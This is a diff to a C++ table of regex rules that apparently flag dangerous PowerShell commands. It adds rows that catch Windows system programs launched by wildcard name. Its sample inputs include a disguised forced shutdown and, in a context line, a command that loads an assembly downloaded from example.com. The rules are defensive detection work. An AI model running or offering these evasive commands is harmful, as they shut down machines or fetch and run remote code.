@@ -283,6 +283,15 @@ inline constexpr auto kHardRows = std::to_array<HardRow>({
     {R"(\[(system\.)?reflection\.assembly\]::load\s*\([^\n]*\b(iwr|irm|invoke-webrequest|invoke-restmethod|downloaddata|net\.webclient)\b)",
      HardKind::Code, "[Reflection.Assembly]::Load((iwr http://example.com/a.bin).Content)",
      "[Reflection.Assembly]::LoadWithPartialName('System.Windows.Forms')"},
+    // A program of the Windows folder run by a wildcard name, which no row
+    // can spell: called, started or opened by it, or found by it and then
+    // called. Listing such names stays allowed.
+    {R"((^|[;|&({]|\b(start-process|saps|start|invoke-item|ii)\b(\s+-(filepath|path|literalpath)\b)?)\s*[&.]?\s*['"]?[^\s'"|;]*(\\windows\\|\\system32\\|\\syswow64\\|\$env:(windir|systemroot)\\|%(windir|systemroot)%\\)([^\s'"|;\\]*\\)*[^\s'"|;\\]*[*?][^\s'"|;\\]*)",
+     HardKind::Code, R"(& C:\Windows\System32\shutd*.exe /s /t 0)",
+     R"(Get-ChildItem C:\Windows\Logs\*.log)"},
+    {R"(\b(gci|ls|dir|get-childitem|resolve-path|rvpa|get-item|gi)\b[^\n;|]*(\\windows\\|\\system32\\|\\syswow64\\|\$env:(windir|systemroot)\\|%(windir|systemroot)%\\)[^\s'"|;]*[*?][^\n]*[&.]\s*[$(]|[&.]\s*\$?\(\s*(gci|ls|dir|get-childitem|resolve-path|rvpa|get-item|gi)\b[^)\n]*(\\windows\\|\\system32\\|\\syswow64\\|\$env:(windir|systemroot)\\|%(windir|systemroot)%\\)[^\s'")|;]*[*?])",
+     HardKind::Code, R"(Get-ChildItem C:\Windows\System32\shut*.exe | ForEach-Object { & $_ /s })",
+     R"(Get-ChildItem C:\Windows\Temp\*.tmp | Remove-Item)"},
     // A command run by a wildcard name, or by its verb and noun, which no
     // row can spell: called at once, through a variable, or in a loop; an
     // alias found by a wildcard runs its command alike.
